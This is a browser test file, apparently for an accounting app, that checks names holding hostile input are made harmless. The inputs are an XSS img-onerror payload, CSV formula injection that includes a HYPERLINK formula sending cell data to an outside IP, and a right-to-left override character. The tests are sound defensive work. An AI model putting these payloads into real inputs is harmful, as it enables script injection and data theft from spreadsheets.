import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { startApp, openBootedPage, apiJson, assertNoPageProblems } from './harness.mjs';
import { downloadOf } from './report_helpers.mjs';

let env;
before(async () => { env = await startApp(); });
after(async () => { if (env) await env.close(); });

const MARKUP = '<img src=x onerror=alert(1)>';

test('names holding markup are shown as literal text in the side panel and the selects', async () => {
  const { data: groups } = await apiJson('GET', '/api/groups');
  const debtors = groups.find((g) => g.name === 'Sundry Debtors');
  const created = await apiJson('POST', '/api/ledgers', {
    name: MARKUP, group_id: debtors.id, opening_balance: 0, is_debit: true, registration_type: 'Unregistered',
  });
  assert.equal(created.status, 200, JSON.stringify(created.data));
  const { data: company } = await apiJson('GET', '/api/company');
  const renamed = await apiJson('POST', '/api/company', { ...company, name: MARKUP });
  assert.equal(renamed.status, 200, JSON.stringify(renamed.data));

  const page = await openBootedPage(env.browser);
  assert.equal(await page.locator('#ctx-comp-name').textContent(), MARKUP);
  const options = await page.evaluate((markup) => ['vch-party-select', 'av-ledger-1', 'av-ledger-2']
    .map((id) => [...document.getElementById(id).options].find((o) => o.text.startsWith(markup))?.text), MARKUP);
  assert.deepEqual(options, [`${MARKUP} (Sundry Debtors)`, MARKUP, MARKUP]);
  assert.equal(await page.locator('img[src="x"]').count(), 0);
  assert.equal(await page.evaluate(() => document.querySelectorAll('#ctx-comp-name *').length), 0);
  // The harness also fails on any alert the markup might have raised.
  assertNoPageProblems(assert, env.browser);
});

async function createDebtor(name, opening = 0) {
  const { data: groups } = await apiJson('GET', '/api/groups');
  const debtors = groups.find((g) => g.name === 'Sundry Debtors');
  const created = await apiJson('POST', '/api/ledgers', {
    name, group_id: debtors.id, opening_balance: opening, is_debit: true, registration_type: 'Unregistered',
  });
  assert.equal(created.status, 200, JSON.stringify(created.data));
  return created.data.id;
}

// Names a spreadsheet would run as formulas, each a debtor with an opening
// balance so the trial balance lists it.
const FORMULA_NAMES = [
  '=HYPERLINK("http://10.9.9.7/?"&A1,"Open")',
  '+91 98100 00000 Traders',
  '-2+3 Enterprises',
  '@SUM(A1) Stores',
];

test('a CSV export writes formula-like names as text and keeps amounts plain', async () => {
  for (const [i, name] of FORMULA_NAMES.entries()) await createDebtor(name, 1000 * (i + 1) + 0.5);
  const page = await openBootedPage(env.browser);
  await page.evaluate(() => openView('trialbalance'));
  await page.waitForFunction((n) => document.querySelectorAll('#tb-table-body tr').length >= n, FORMULA_NAMES.length);
  const file = await downloadOf(page, async () => {
    await page.locator('.ribbon-item:has(> #ribbon-export)').click();
    await page.locator('#ribbon-export .dropdown-entry', { hasText: 'Current Report as Excel / CSV' }).click();
  });
  const lines = file.bytes.subarray(3).toString('utf8').split('\r\n');
  for (const [i, name] of FORMULA_NAMES.entries()) {
    const quoted = name.replace(/"/g, '""');
    assert.ok(lines.includes(`"Sundry Debtors","'${quoted}","${1000 * (i + 1)}.50",""`), `${name}: ${lines.join('\n')}`);
  }

  // The writer's rule cell by cell: a leading = + - @ tab or CR is made
  // text, unless the cell is a plain number.
  const cells = [
    ['=1+1', "\"'=1+1\""], ['+SUM(A1)', "\"'+SUM(A1)\""], ['-A1', "\"'-A1\""], ['@A1', "\"'@A1\""],
    ['\t=1', "\"'\t=1\""], ['\r=1', "\"'\r=1\""], ['-5000.00', '"-5000.00"'], ['+12', '"+12"'], ['-.5', '"-.5"'],
    ['1-2', '"1-2"'], ['Cash', '"Cash"'], ['He said "=x"', '"He said ""=x"""'], ['-', "\"'-\""],
  ];
  assert.deepEqual(await page.evaluate((list) => list.map((text) => csvField(text)), cells.map(([text]) => text)),
    cells.map(([, field]) => field));
  assertNoPageProblems(assert, env.browser);
});

test('a right-to-left override in a name stays inside the name in Go-To results and tables', async () => {
  const name = 'Rahul \u202ETraders';
  await createDebtor(name, 2500);
  const page = await openBootedPage(env.browser);
  await page.locator('#global-search').fill('rahul');
  await page.waitForFunction(() => document.querySelector('#search-results-dropdown .search-amount')?.textContent.includes('₹'));
  const result = await page.evaluate((n) => {
    const row = [...document.querySelectorAll('#search-results-dropdown .search-result')].find((r) => r.textContent.includes(n));
    const holder = [...row.querySelectorAll('bdi')].find((b) => b.textContent === n);
    return { isolated: holder ? getComputedStyle(holder).unicodeBidi : null, amount: row.querySelector('.search-amount').textContent };
  }, name);
  assert.deepEqual(result, { isolated: 'isolate', amount: '₹2,500.00 Dr' });

  await page.evaluate(() => openView('trialbalance'));
  await page.waitForFunction((n) => [...document.querySelectorAll('#tb-table-body td')].some((c) => c.textContent === n), name);
  const cell = await page.evaluate((n) => {
    const td = [...document.querySelectorAll('#tb-table-body td')].find((c) => c.textContent === n);
    const holder = td.querySelector('bdi');
    return holder && holder.textContent === n ? getComputedStyle(holder).unicodeBidi : null;
  }, name);
  assert.equal(cell, 'isolate');
  assertNoPageProblems(assert, env.browser);
});
